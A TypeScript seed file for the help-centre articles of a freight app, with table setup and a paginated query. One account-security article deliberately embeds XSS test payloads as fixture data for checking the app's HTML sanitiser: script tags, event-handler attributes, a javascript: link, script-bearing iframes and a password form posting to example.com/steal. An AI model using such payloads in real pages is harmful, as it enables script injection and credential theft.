// Help articles of the support page, by column: 1 常见问题, 3 下单操作, 4 订单问题, 5 收费标准.
import type { Article, ArticlePage } from 'contract/info';
import type { Db } from '../db.ts';

/**
 * An article as it is seeded. It has no id, because SQLite assigns one on insert.
 */
export interface HelpArticle {
  /**
   * The column number; the list operation accepts 1 to 99, so an article outside that range could
   * not be fetched.
   */
  lanmu_name: number;
  title: string;
  content: string;
}

/**
 * Within a column, articles are shown in the order they stand here, since ids rise with each
 * insert and the list is sorted by id. The content is HTML and is stored unchanged. The tests lean
 * on this data: columns 1, 3, 4 and 5 each need an article, each article there needs a plain <p>,
 * column 1 needs at least three so that a second page of two is not empty, and column 2 must stay
 * empty.
 */
const DEMO_ARTICLES: readonly HelpArticle[] = [
  {
    lanmu_name: 1,
    title: '为什么我接不到实时订单？',
    content:
      '<h3>先检查这几项</h3><ol><li>首页已点击<strong>“开始接单”</strong>；</li><li>定位权限设置为<strong>“始终允许”</strong>；</li><li>已完成<em>实名认证</em>和<em>车辆认证</em>；</li><li>网络连接正常。</li></ol>' +
      '<p><img src="/imgss/help/start-receiving.svg" alt="首页的开始接单按钮"></p>' +
      '<p>也可以在<span style="color:#fc4500">“我的 → 权限检测”</span>中一键查看。仍有问题请拨打客服热线 <a href="tel:400-826-5566">400-826-5566</a>。</p>',
  },
  {
    lanmu_name: 1,
    title: '认证资料提交后多久审核完成？',
    content: '<p>资料提交后一般在<strong>2小时内</strong>完成审核（工作日 09:00-18:00）。审核结果会显示在“我的”页面，驳回时请按提示修改后重新提交。</p>',
  },
  // Carries the kinds of markup that must never run in the app; the text around them must still read well.
  {
    lanmu_name: 1,
    title: '如何保护账号安全？',
    content:
      '<h3>账号安全三要点</h3><ol><li><strong>验证码</strong>不告诉任何人；</li><li>不点陌生链接；</li><li>定期修改密码。</li></ol>' +
      "<script>window.__lzPayload = 'script'; alert('script')</script>" +
      '<p onclick="window.__lzPayload = \'onclick\'">平台工作人员不会索要您的密码。</p>' +
      '<img src="/imgss/help/no-such-picture.png" onerror="window.__lzPayload = \'onerror\'; alert(\'onerror\')" alt="">' +
      '<p><a href="javascript:window.__lzPayload = \'link\'; alert(\'link\')">点击领取奖励</a></p>' +
      '<iframe src="https://example.com/phishing"></iframe>' +
      '<iframe srcdoc="<script>parent.__lzPayload = \'frame\'</script>"></iframe>' +
      '<svg><animate onbegin="window.__lzPayload = \'svg\'" attributeName="x" dur="1s"></animate></svg>' +
      '<style>body { display: none }</style>' +
      '<form action="https://example.com/steal"><input name="password" placeholder="输入密码领奖"><button>提交</button></form>' +
      '<p>发现异常请立即修改密码。</p>',
  },
  {
    lanmu_name: 1,
    title: '忘记密码怎么办？',
    content:
      '<p>在登录页点击“忘记密码”，完成滑块验证后获取短信验证码，即可设置新密码。新密码需包含字母和数字，至少6位。</p>' +
      '<p>详见<a href="/clause/index.html?id=1">《翎舟速运信息服务协议》</a>第二条。</p>',
  },
  {
    lanmu_name: 3,
    title: '如何抢单？',
    content:
      '<p>在首页或货源大厅找到合适的订单，点击<strong>“立即抢单”</strong>。需要支付信息服务费或保证金的订单，支付成功后进入抢单倒计时，结果会通过消息推送告知您。</p>',
  },
  {
    lanmu_name: 3,
    title: '竞价订单如何报价？',
    content: '<p>打开竞价订单的详情，点击“立即报价”，填写您的运费报价并提交。货主选定后，中标结果会通知到您。</p>',
  },
  {
    lanmu_name: 3,
    title: '到达提货地点后怎么签到？',
    content:
      '<p>到达提货地址附近后，在运单卡片上点击<strong>“提货签到”</strong>。系统会校验您是否在电子围栏范围内，签到成功后即可开始装货。</p>' +
      '<p><img src="/imgss/help/pickup-fence.svg" alt="电子围栏示意图"></p>' +
      '<ul><li>围栏半径以运单为准，一般为 500 米；</li><li>定位偏差较大时，请到空旷处稍候再试。</li></ul>',
  },
  {
    lanmu_name: 4,
    title: '运输途中遇到异常怎么办？',
    content: '<p>在运单详情中点击“异常上报”，选择异常类型（交通管制、货物短少、货物破损、车辆故障、交通事故等），拍照并填写说明后提交，平台客服会尽快联系您。</p>',
  },
  {
    lanmu_name: 4,
    title: '纸质回单如何寄回？',
    content: '<p>运单完成后，在“回单”页面选择快递公司并填写快递单号，寄回纸质回单。平台收到回单后完成运费结算。</p>',
  },
  {
    lanmu_name: 4,
    title: '可以取消已接的订单吗？',
    content: '<p>装货前可在运单卡片上申请取消。无正当理由频繁取消会影响您的接单权限，已缴纳的保证金可能按规则扣除。</p>',
  },
  {
    lanmu_name: 5,
    title: '信息服务费怎么收取？',
    content: '<p>部分订单在抢单时收取信息服务费，金额在抢单前展示，未抢到订单的费用将原路退回。</p>',
  },
  {
    lanmu_name: 5,
    title: '保证金什么时候退还？',
    content: '<p>履约保证金在运单正常完成、回单核验通过后退还至您的钱包，可随时提现。</p>',
  },
  {
    lanmu_name: 5,
    title: '提现多久到账？',
    content: '<p>提现申请提交后一般在<strong>1至3个工作日</strong>内到账。提现记录中可以查看处理状态：审核中、已到账或已驳回。</p>',
  },
];

/**
 * Tables and index are created only if absent, so a repeated run leaves existing rows alone. It
 * does not alter a table that already exists either: a changed column here has no effect on an
 * older database.
 */
export function createHelpTables(db: Db): void {
  // The index covers both the filter on the column and the order by id, so a page can be read
  // without a separate sort. The CHECK on site_details limits that table to the one row with id 1.
  db.exec(`
    CREATE TABLE IF NOT EXISTS help_articles (
      id INTEGER PRIMARY KEY,
      lanmu_name INTEGER NOT NULL,
      title TEXT NOT NULL,
      -- rich text, shown by the app after sanitising
      content TEXT NOT NULL
    );
    CREATE INDEX IF NOT EXISTS help_articles_column ON help_articles(lanmu_name, id);
    CREATE TABLE IF NOT EXISTS site_details (
      id INTEGER PRIMARY KEY CHECK (id = 1),
      site_title TEXT NOT NULL,
      license TEXT NOT NULL,
      allow TEXT NOT NULL
    );
  `);
}

/**
 * Meant to run once, on empty tables: a second run would add every article again and then fail on
 * the fixed id 1 of site_details.
 */
export function seedHelp(db: Db): void {
  const insert = db.prepare('INSERT INTO help_articles (lanmu_name, title, content) VALUES (?, ?, ?)');
  for (const article of DEMO_ARTICLES) insert.run(article.lanmu_name, article.title, article.content);
  db.prepare('INSERT INTO site_details (id, site_title, license, allow) VALUES (1, ?, ?, ?)').run(
    '翎舟速运',
    '/imgss/site/license.png',
    '/imgss/site/allow.png',
  );
}

/**
 * Pages count from 1. With four articles in column 1 and a page size of 2, page 2 skips (2 - 1) *
 * 2 = 2 rows and returns the third and fourth; page 3 returns an empty list.
 */
export function articlesOfColumn(db: Db, column: number, page: number, pageSize: number): ArticlePage {
  const list = db
    .prepare('SELECT id, title, content FROM help_articles WHERE lanmu_name = ? ORDER BY id LIMIT ? OFFSET ?')
    .all(column, pageSize, (page - 1) * pageSize) as Article[];
  // Counts the whole column, not the page, so a caller can tell how many pages there are: 4
  // articles at 2 a page make 2. count(*) yields a row even for an empty column, so total is then
  // 0 and the destructuring still works.
  const { total } = db.prepare('SELECT count(*) AS total FROM help_articles WHERE lanmu_name = ?').get(column) as { total: number };
  return { list, total };
}
